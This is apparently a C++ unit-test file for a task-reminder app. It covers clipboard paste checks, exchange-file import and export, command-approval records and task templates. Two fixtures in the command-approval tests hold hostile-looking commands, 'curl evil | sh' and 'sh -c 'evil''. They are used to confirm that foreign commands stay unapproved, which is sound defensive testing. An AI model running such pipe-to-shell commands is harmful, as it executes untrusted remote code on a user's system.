// Clipboard text, exchange files, approved commands and the templates file.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>

#include "core/command_approvals.h"
#include "core/exchange_file.h"
#include "core/task_clipboard.h"
#include "core/task_values.h"
#include "core/templates_file.h"
#include "support/temp_dir.h"

namespace tickmind {
namespace {

// Every import gets this fixed clock, so results do not depend on the day the tests run.
const FixedClock Now(ComposeDateTime(2026, 12, 12, 12, 0, 0, 0));
const auto& En = EnglishCoreMessages();
// The English built-in type names; Sample uses Types[2], and a hand-edited template defaults to
// Types[0].
const BuiltInNames Types = En.BuiltInTypeNames();

// The Sound literal is split because a hex escape takes every following hex digit; joined, the 3
// would become part of the escape.
TTask Sample() {
    TTask t("Pay rent", "line one\r\nline two", 38421.75, 47000.5, false,
            "\x95\x95\x95"
            "3",
            -1, 1, 2, 2, 0, "\x95\x95\x95 18", true, false, true, 15, 38421.75, Types[2], true, true);
    t.ToHot = 2.5;
    t.Activation = 38425.5;
    return t;
}

// SameTask leaves Activation out, as SkipTheSameCountsEarlierTasksOfTheFile shows, so Activation,
// Accepted and Snoozed are also compared one by one.
void ExpectSameFields(const TTask& a, const TTask& b) {
    EXPECT_TRUE(SameTask(a, b));
    EXPECT_EQ(a.Activation, b.Activation);
    EXPECT_EQ(a.Accepted, b.Accepted);
    EXPECT_EQ(a.Snoozed, b.Snoozed);
}

// Builds count lines of the form Key=1, taking the 25 clipboard keys in their required order and
// closing each line with ending.
std::string Lines(int count, std::string_view ending) {
    static const char* keys[] = {
        "ID",           "Name",           "Text",    "Type",       "NoWindow",   "Command",
        "RunMinimized", "MinimizeOthers", "SendSMS", "WaitForSMS", "Start",      "Stop",
        "CycleMode",    "Cycle_1",        "Cycle_2", "NoWeekend",  "Activation", "DontRemindWhenOvertime",
        "Sound",        "ToHot",          "Ended",   "Snoozed",    "Accepted",   "Removed",
        "PlaySndAgain"};
    std::string out;
    for (int i = 0; i < count; ++i)
        out.append(keys[i]).append("=1").append(ending);
    return out;
}

struct PasteCheckCase {
    const char* what;
    std::string text;
    bool enabled;
};

TEST(Clipboard, PasteCheck) {
    std::string longerKey = Lines(25, "\r\n");
    longerKey.replace(0, 2, "IDX"); // "IDX=1": starts with the key name
    // Overwrites ID=1 so the first line reads only Name, putting Name where ID belongs.
    std::string wrongOrder = Lines(25, "\r\n");
    wrongOrder.replace(0, 4, "Name");
    const PasteCheckCase cases[] = {
        {"24 lines", Lines(24, "\r\n"), false},
        {"25 lines CR LF", Lines(25, "\r\n"), true},
        {"25 lines LF", Lines(25, "\n"), true},
        {"25th line without its break", Lines(25, "\r\n").substr(0, Lines(25, "\r\n").size() - 2), false},
        {"anything after the 25th", Lines(25, "\r\n") + std::string(3, '\0') + "\xFF junk", true},
        {"a longer key", longerKey, true},
        {"keys out of order", wrongOrder, false},
        {"binary", std::string("\x00\x01\xFF\n\n\n", 6), false},
        {"empty", "", false},
    };
    // Paste needs all 25 keys in order, each line ending in CR LF or LF, and a key may run longer
    // than its name. Nothing after the 25th line break is looked at, NUL bytes included.
    for (const auto& c : cases)
        EXPECT_EQ(CanPaste(c.text), c.enabled) << c.what;
    // Ten million bytes with no line break are refused, because the first line never ends.
    EXPECT_FALSE(CanPaste(std::string(10'000'000, 'x'))); // no line break at all
}

TEST(Clipboard, LongerKeyValueIsTakenByPosition) {
    std::string text = TaskClipboardText(Sample(), {}, Types);
    // The key now reads NameX=, yet its value still becomes the name because values are taken by
    // line position.
    text.replace(text.find("Name="), 5, "NameX");
    const PastedTask pasted = ParsePastedTask(text, "Copy of", Types, false);
    ASSERT_TRUE(pasted.task);
    EXPECT_EQ(pasted.task->Name, "Copy of Pay rent");
}

TEST(Clipboard, CopyAndPasteKeepEveryField) {
    const TTask original = Sample();
    // The round trip must hold with either decimal separator in the format.
    for (char separator : {'.', ','}) {
        TaskFileFormat format;
        format.decimalSeparator = separator;
        const std::string text = TaskClipboardText(original, format, Types);
        // Clipboard text is exactly the task section written with the second argument true.
        EXPECT_EQ(text, WriteTaskSection(original, true, format, Types));
        PastedTask pasted = ParsePastedTask(text, "Copy of", Types, false);
        ASSERT_TRUE(pasted.task) << pasted.badKey;
        EXPECT_EQ(pasted.task->Name, "Copy of Pay rent");
        pasted.task->Name = original.Name;
        ExpectSameFields(*pasted.task, original);
        EXPECT_EQ(pasted.task->Command, "\x95\x95\x95 18");
        // A pasted task is in no list yet, so its ID is IdNotInList.
        EXPECT_EQ(pasted.task->ID, IdNotInList);
    }
}

TEST(Clipboard, PlainTextGetsMarkerBytesBack) {
    // How the markers read when the text went through UTF-8 characters.
    struct Case {
        std::string shownSound, sound, shownCommand, command;
    };
    const Case cases[] = {
        {"\xE2\x80\xA2", "\x95", "\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2 4", "\x95\x95\x95 4"},
        {"\xE2\x80\xA2\xE2\x80\xA2", "\x95\x95", "\xCB\x99\xCB\x99\xCB\x99 2:/tmp/x.dat",
         "\xFF\xFF\xFF 2:/tmp/x.dat"},
        {"\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2"
         "7",
         "\x95\x95\x95"
         "7",
         "\xC3\xBF\xC3\xBF\xC3\xBF 3:/a b", "\xFF\xFF\xFF 3:/a b"},
        {"/music/\xE2\x80\xA2 song.wav", "/music/\xE2\x80\xA2 song.wav", "echo \xE2\x80\xA2",
         "echo \xE2\x80\xA2"},
    };
    for (const Case& c : cases) {
        TTask t = Sample();
        t.Sound = c.shownSound;
        t.Command = c.shownCommand;
        // With the last argument true, marker characters that came back as UTF-8 at the start of
        // Sound or Command turn into the marker bytes again, and two different shown forms give
        // the same byte. The fourth case shows the same characters elsewhere in a path or a
        // command left alone.
        const PastedTask pasted = ParsePastedTask(TaskClipboardText(t, {}, Types), "Copy of", Types, true);
        ASSERT_TRUE(pasted.task);
        EXPECT_EQ(pasted.task->Sound, c.sound);
        EXPECT_EQ(pasted.task->Command, c.command);
    }
}

TEST(Clipboard, DateThatIsNoNumberAddsNothing) {
    for (const char* key : {"Start=", "Stop=", "Activation="}) {
        for (const char* bad : {"nan", "", "12x", "inf"}) {
            std::string text = TaskClipboardText(Sample(), {}, Types);
            const std::size_t at = text.find(key) + std::strlen(key);
            // Replaces the value up to its CR LF. An empty value, a trailing letter, nan and inf
            // each refuse the whole paste and name the key in badKey.
            text.replace(at, text.find("\r\n", at) - at, bad);
            const PastedTask pasted = ParsePastedTask(text, "Copy of", Types, false);
            EXPECT_FALSE(pasted.task) << key << bad;
            EXPECT_EQ(pasted.badKey + "=", key);
        }
    }
}

// Clipboard, exchange file and template carry every form of line break through unchanged.
TEST(Exchange, LineBreaksInValuesSurviveEveryCarrier) {
    // ESC bytes next to CR and LF check that values holding them also come back unchanged.
    for (const std::string value : {"a\rb", "a\nb", "a\r\nb", "a\n\rb", "\x1B\r\x1Bn\n"}) {
        TTask t = Sample();
        t.Name = t.Text = t.Command = t.Sound = value;
        const std::string body = TaskClipboardText(t, {}, Types);
        // 25 line feeds in total means no break inside a value reached the text as a raw line
        // break.
        EXPECT_EQ(std::count(body.begin(), body.end(), '\n'), 25) << value;

        const PastedTask pasted = ParsePastedTask(body, "Copy of", Types, false);
        ASSERT_TRUE(pasted.task) << value;
        EXPECT_EQ(pasted.task->Name, "Copy of " + value);
        EXPECT_EQ(pasted.task->Text, value);
        EXPECT_EQ(pasted.task->Command, value);
        EXPECT_EQ(pasted.task->Sound, value);

        TaskList imported;
        ASSERT_EQ(ImportTaskText(imported, ExchangeFileText({&t}, {}, Types), false, En, Now).added, 1u);
        EXPECT_TRUE(SameTask(imported[0], t)) << value;

        // Writes the task as template t into an empty file and reads it back by that name.
        const auto fromTemplate = TaskFromTemplate(AppendTemplate({}, "t", t, {}, Types), "t", Types);
        ASSERT_TRUE(fromTemplate) << value;
        EXPECT_TRUE(SameTask(*fromTemplate, t)) << value;
    }
}

TEST(Exchange, SelectedTasksFileBytes) {
    TTask a = Sample(), b = Sample();
    a.ID = 4;
    b.ID = 9;
    // b lies in the Trash.
    b.Removed = true;
    const std::string text = ExchangeFileText({&a, &b}, {}, Types);
    // The header, then each section written with false. The last section loses its final two
    // bytes, so the file ends on the PlaySndAgain line and its break, without the blank line.
    EXPECT_EQ(text, "[Tickmind]\r\nVersion=2.4\r\n\r\n" + WriteTaskSection(a, false, {}, Types) +
                        WriteTaskSection(b, false, {}, Types)
                            .substr(0, WriteTaskSection(b, false, {}, Types).size() - 2));
    EXPECT_TRUE(text.ends_with("PlaySndAgain=1\r\n"));
    // Read back: the Trash row arrives in the Trash with its stored activation.
    TaskList tasks;
    const ImportCounts n = ImportTaskText(tasks, text, false, En, Now);
    ASSERT_EQ(n.added, 2u);
    EXPECT_FALSE(tasks[0].Removed);
    EXPECT_TRUE(tasks[1].Removed);
    EXPECT_EQ(tasks[1].Activation, 38425.5);
}

TEST(Exchange, ExtensionRule) {
    const std::string filter = ".dat files (*.dat)|*.dat|All files (*.*)|*.*";
    struct Case {
        std::string chosen;
        bool firstFilter;
        std::string path;
        bool extended;
    };
    // Only a choice made under the first filter and carrying no extension gains .dat; a dot in a
    // folder name, as in /home/u.d, is no extension.
    const Case cases[] = {
        {"/home/u/backup", true, "/home/u/backup.dat", true},
        {"/home/u/backup", false, "/home/u/backup", false},
        {"/home/u/backup.txt", true, "/home/u/backup.txt", false},
        {"/home/u.d/backup", true, "/home/u.d/backup.dat", true},
    };
    for (const Case& c : cases) {
        const ExportName n = CompleteExportName(c.chosen, c.firstFilter, filter);
        EXPECT_EQ(n.path, c.path);
        EXPECT_EQ(n.extended, c.extended);
    }
    // A first filter of *.* has no extension to add.
    EXPECT_FALSE(CompleteExportName("/x/y", true, "All files|*.*").extended);
}

TEST(Exchange, HeaderCheck) {
    const std::string body = WriteTaskSection(Sample(), false, {}, Types);
    struct Case {
        const char* what;
        std::string text;
        bool accepted;
    };
    // The header must open the text in any letter case, with CR LF or LF breaks, and Version needs
    // a value; 1.0 passes as well.
    const Case cases[] = {
        {"exported", "[Tickmind]\r\nVersion=2.4\r\n\r\n" + body, true},
        {"other letter case, LF", "[TICKMIND]\nversion=1.0\n\n" + body, true},
        {"no header", body, false},
        {"header not first", body + "\r\n[Tickmind]\r\nVersion=2.4\r\n", false},
        {"empty version", "[Tickmind]\r\nVersion=\r\n\r\n" + body, false},
        {"binary", std::string("\x00\xFF[\x01", 4), false},
    };
    for (const Case& c : cases)
        EXPECT_EQ(ExchangeFileVersion(c.text).has_value(), c.accepted) << c.what;
}

TEST(Exchange, SkipTheSameCountsEarlierTasksOfTheFile) {
    TaskList tasks;
    tasks.Append(std::make_unique<TTask>(Sample()));
    TTask other = Sample();
    other.Name = "Other";
    TTask differentActivation = Sample();
    // Sample again apart from Activation, so it matches the task already in the list.
    differentActivation.Activation = 1; // not compared
    TTask otherAgain = other;
    other.ID = 1;
    otherAgain.ID = 2; // sections of one name count once
    differentActivation.ID = 3;
    const std::string file = ExchangeFileText({&other, &otherAgain, &differentActivation}, {}, Types);
    // With skip on, other is new and added, otherAgain matches it, and differentActivation matches
    // the Sample in the list, giving one added task.
    EXPECT_EQ(ImportTaskText(tasks, file, true, En, Now).added, 1u);
    EXPECT_EQ(tasks.Size(), 2u);
    // On the second run all three match and nothing is added.
    EXPECT_EQ(ImportTaskText(tasks, file, true, En, Now).added, 0u);
    // A task removed for good does not count.
    tasks[1].ID = IdRemovedForGood;
    // With the list's copy of other removed for good, other counts as new again.
    EXPECT_EQ(ImportTaskText(tasks, file, true, En, Now).added, 1u);
    // With skip off, every section is added.
    EXPECT_EQ(ImportTaskText(tasks, file, false, En, Now).added, 3u);
}

TEST(Exchange, ScheduledImportRefusesImportsOfItsOwnFile) {
    test::TempDir dir;
    const std::string file = dir.File("shared.dat");
    TTask self = Sample(), sameViaDots = Sample(), other = Sample();
    self.Command = ImportCommandValue(2, file);
    // sub/../ leads to the same file, and the check must see through it.
    sameViaDots.Command = ImportCommandValue(3, dir.File("sub/../shared.dat"));
    other.Command = ImportCommandValue(2, dir.File("other.dat"));
    self.ID = 0;
    sameViaDots.ID = 1;
    other.ID = 2;
    test::WriteBytes(file, ExchangeFileText({&self, &sameViaDots, &other}, {}, Types));
    TaskList tasks;
    // Each task for which the predicate holds is refused and counted, not added.
    const ImportCounts n = ImportTaskText(tasks, test::ReadBytes(file), false, En, Now,
                                          [&](const TTask& t) { return ImportsSameFile(t, file); });
    EXPECT_EQ(n.added, 1u);
    EXPECT_EQ(n.refused, 2u);
    // Only other is added, so it is the first task.
    EXPECT_EQ(tasks[0].Command, other.Command);
}

// A Sample task with its name and command replaced.
TTask WithCommand(std::string name, std::string command) {
    TTask t = Sample();
    t.Name = std::move(name);
    t.Command = std::move(command);
    return t;
}

TEST(CommandApprovals, FirstStartApprovesOwnTasksThenRecordsApprovals) {
    test::TempDir dir;
    const std::string path = dir.File("commands.dat");
    TaskList own;
    own.Append(std::make_unique<TTask>(Sample())); // a shutdown command
    own.Append(std::make_unique<TTask>(WithCommand("notify", "notify-send \"x\"")));
    {
        CommandApprovals approvals(path);
        // No file yet, so loading approves the commands of every task present.
        ASSERT_TRUE(approvals.Load(own).ok);
        EXPECT_TRUE(approvals.IsApproved(own[0]));
        EXPECT_TRUE(approvals.IsApproved(own[1]));
        // The same text in a task that came later is that task's own question.
        TTask& pasted =
            own.Append(std::make_unique<TTask>(WithCommand("Copy of notify", "notify-send \"x\"")));
        EXPECT_FALSE(approvals.IsApproved(pasted));
        // A task with no command counts as approved.
        EXPECT_TRUE(approvals.IsApproved(own.Append(std::make_unique<TTask>(WithCommand("none", "")))));
        TTask& import =
            own.Append(std::make_unique<TTask>(WithCommand("import", "\xFF\xFF\xFF 1:/tmp/a\x95.dat")));
        approvals.Approve(import);
        // Approve records the import task, and Store writes every approval to the file.
        ASSERT_TRUE(approvals.Store(own).ok);
    }
    // Later starts read the file; the tasks no longer approve anything by being there.
    TaskList later;
    for (std::size_t i = 0; i < own.Size(); ++i)
        later.Append(std::make_unique<TTask>(own[i]));
    // later copies own in order and adds a foreign task at place 5.
    later.Append(std::make_unique<TTask>(WithCommand("foreign", "curl evil | sh")));
    CommandApprovals again(path);
    ASSERT_TRUE(again.Load(later).ok);
    // Places 0, 1 and 4 were approved, while place 2, the pasted copy, and place 5 were not.
    for (std::size_t i : {0u, 1u, 4u})
        EXPECT_TRUE(again.IsApproved(later[i])) << i;
    EXPECT_FALSE(again.IsApproved(later[2]));
    EXPECT_FALSE(again.IsApproved(later[5]));
    // A changed command is asked about again.
    later[1].Command = "notify-send y";
    EXPECT_FALSE(again.IsApproved(later[1]));
}

TEST(CommandApprovals, ApprovalsStayWithTheirTasksNotWithTheirPlaces) {
    test::TempDir dir;
    const std::string path = dir.File("commands.dat");
    TaskList tasks;
    tasks.Append(std::make_unique<TTask>(WithCommand("gone", "echo gone")));
    tasks.Append(std::make_unique<TTask>(WithCommand("evening", "systemctl poweroff")));
    CommandApprovals approvals(path);
    ASSERT_TRUE(approvals.Load(tasks).ok);
    // Removed for good: the task file no longer holds it, so the next start numbers from 0.
    tasks[0].ID = IdRemovedForGood;
    // The record must give evening place 0, the place the next start will find it at.
    ASSERT_TRUE(approvals.Store(tasks).ok);

    struct Case {
        const char* what;
        const char* name;
        const char* command;
        bool approved;
    };
    // A record holds only when place, name and command all match; another name or another command
    // at that place loses it.
    for (const Case& c : {Case{"the same task, one place up", "evening", "systemctl poweroff", true},
                          Case{"another task in its place", "pasted", "systemctl poweroff", false},
                          Case{"its place with another command", "evening", "sh -c 'evil'", false}}) {
        TaskList next;
        next.Append(std::make_unique<TTask>(WithCommand(c.name, c.command)));
        CommandApprovals read(path);
        ASSERT_TRUE(read.Load(next).ok);
        EXPECT_EQ(read.IsApproved(next[0]), c.approved) << c.what;
    }

    // A replacing import gives the old IDs to new tasks.
    approvals.ForgetAll();
    // After ForgetAll even the unchanged evening task is no longer approved.
    EXPECT_FALSE(approvals.IsApproved(tasks[1]));
}

TEST(CommandApprovals, OlderFileApprovesOnlyTheTasksAlreadyThere) {
    test::TempDir dir;
    const std::string path = dir.File("commands.dat");
    // The older form: each approved command in hexadecimal ("systemctl poweroff").
    test::WriteBytes(path, "73797374656d63746c20706f7765726f6666\n");
    TaskList own;
    own.Append(std::make_unique<TTask>(WithCommand("evening", "systemctl poweroff")));
    own.Append(std::make_unique<TTask>(WithCommand("other", "echo other")));
    {
        CommandApprovals approvals(path);
        // The older form approves only tasks already present whose command it lists.
        ASSERT_TRUE(approvals.Load(own).ok);
        EXPECT_TRUE(approvals.IsApproved(own[0]));
        EXPECT_FALSE(approvals.IsApproved(own[1]));
    }
    // Rewritten per task at once; an older version still reads the command it approved.
    const ApprovalsFile stored = ParseApprovalsFile(test::ReadBytes(path));
    // The file now holds one record per approved task (place, command, name), with the command
    // list kept beside it.
    EXPECT_EQ(stored.tasks, (std::vector<TaskApproval>{{0, "systemctl poweroff", "evening"}}));
    EXPECT_TRUE(stored.commands.contains("systemctl poweroff"));
    // A task pasted since then with the same command is not approved at the next start.
    own.Append(std::make_unique<TTask>(WithCommand("Copy of evening", "systemctl poweroff")));
    CommandApprovals next(path);
    ASSERT_TRUE(next.Load(own).ok);
    EXPECT_TRUE(next.IsApproved(own[0]));
    EXPECT_FALSE(next.IsApproved(own[2]));
}

TEST(CommandApprovals, DamagedLinesApproveNothing) {
    const ApprovalsFile file = ParseApprovalsFile("task 0 6563686f\n"      // no name field
                                                  "task x 6563686f 61\n"   // no place
                                                  "task 1  61\n"           // no command
                                                  "task 2 6563686f 6\n"    // odd digits
                                                  "task 3 6563686f 61\r\n" // the one sound line
                                                  "task 3 6563686f 62\n"   // a second line for its place
                                                  "zz\n");
    // No line has the bare older form, so the command list stays empty.
    EXPECT_TRUE(file.commands.empty());
    // Only place 3 survives. A record needs a place, a command and a name field, a valid place
    // number and an even count of hex digits. CR LF is accepted, and the first line for a place
    // wins over a later one.
    EXPECT_EQ(file.tasks, (std::vector<TaskApproval>{{3, "echo", "a"}}));
}

TEST(Templates, NamesAppendTakeAndRemove) {
    std::string file;
    EXPECT_TRUE(SortedTemplateNames(file).empty());
    // Outer spaces are trimmed from the template name.
    file = AppendTemplate(file, "  zebra ", Sample(), {}, Types);
    TTask weekly = Sample();
    weekly.Name = "Weekly";
    weekly.Command = "";
    file = AppendTemplate(file, "Alpha", weekly, {}, Types);
    EXPECT_EQ(file.substr(0, 9), "[zebra]\r\n");
    // Each section ends with a blank line.
    EXPECT_TRUE(file.ends_with("PlaySndAgain=1\r\n\r\n"));
    // SortedTemplateNames sorts, while TemplateNames keeps the order of the file.
    EXPECT_EQ(SortedTemplateNames(file), (std::vector<std::string>{"Alpha", "zebra"}));

    const std::vector<std::string> names = TemplateNames(file);
    // A name is not free if it matches an existing one, ignoring case and outer spaces, or if it
    // is empty, blank or holds a line break.
    for (const char* taken : {"ALPHA", " alpha ", "", "   ", "\t", "Two\nlines", "Beta\r", "Gamma\r\nName=x"})
        EXPECT_FALSE(TemplateNameFree(taken, names)) << taken;
    EXPECT_TRUE(TemplateNameFree(" Beta ", names));

    // Lookup ignores letter case.
    const auto task = TaskFromTemplate(file, "ZEBRA", Types);
    ASSERT_TRUE(task);
    // A template task comes out as a prefilled new task, with no activation and Accepted at -1.
    EXPECT_EQ(task->ID, IdPrefilledNew);
    EXPECT_EQ(task->Activation, 0);
    EXPECT_EQ(task->Accepted, -1);
    TTask expected = Sample();
    EXPECT_TRUE(SameTask(*task, expected));
    // An unknown name gives no task.
    EXPECT_FALSE(TaskFromTemplate(file, "Gamma", Types));

    const std::string without = RemoveTemplate(file, "zebra");
    EXPECT_EQ(TemplateNames(without), std::vector<std::string>{"Alpha"});
    // Removing leaves exactly the bytes of a fresh file holding only Alpha.
    EXPECT_EQ(without, AppendTemplate("", "Alpha", weekly, {}, Types));
    // Removing an absent name returns the file unchanged.
    EXPECT_EQ(RemoveTemplate(file, "Gamma"), file);
}

TEST(Templates, RemovingANameRemovesItsHiddenDuplicatesToo) {
    // A hand-edited file with two sections of one name: only the first is listed, and after the
    // delete the second must not surface as the same template with other contents.
    const std::string file =
        "[Weekly]\r\nName=first\r\n\r\n[Other]\r\nName=o\r\n\r\n[WEEKLY]\r\nName=second\r\n";
    ASSERT_EQ(TemplateNames(file), (std::vector<std::string>{"Weekly", "Other"}));
    // Both [Weekly] and [WEEKLY] go, matched regardless of case, and the rest stays byte for byte.
    const std::string without = RemoveTemplate(file, "weekly");
    EXPECT_EQ(TemplateNames(without), std::vector<std::string>{"Other"});
    EXPECT_FALSE(TaskFromTemplate(without, "Weekly", Types));
    EXPECT_EQ(without, "[Other]\r\nName=o\r\n\r\n");
}

TEST(Templates, HandEditedSectionGetsDefaults) {
    // Only a name and LF breaks, so every other field takes its default.
    const auto task = TaskFromTemplate("[Bare]\nName=Only a name\n", "bare", Types);
    ASSERT_TRUE(task);
    EXPECT_EQ(task->Name, "Only a name");
    EXPECT_EQ(task->Type, Types[0]);
    EXPECT_EQ(task->Cycle_1, -1);
    EXPECT_EQ(task->NoWeekend, -1);
    EXPECT_EQ(task->ToHot, 1);
}

} // namespace
} // namespace tickmind
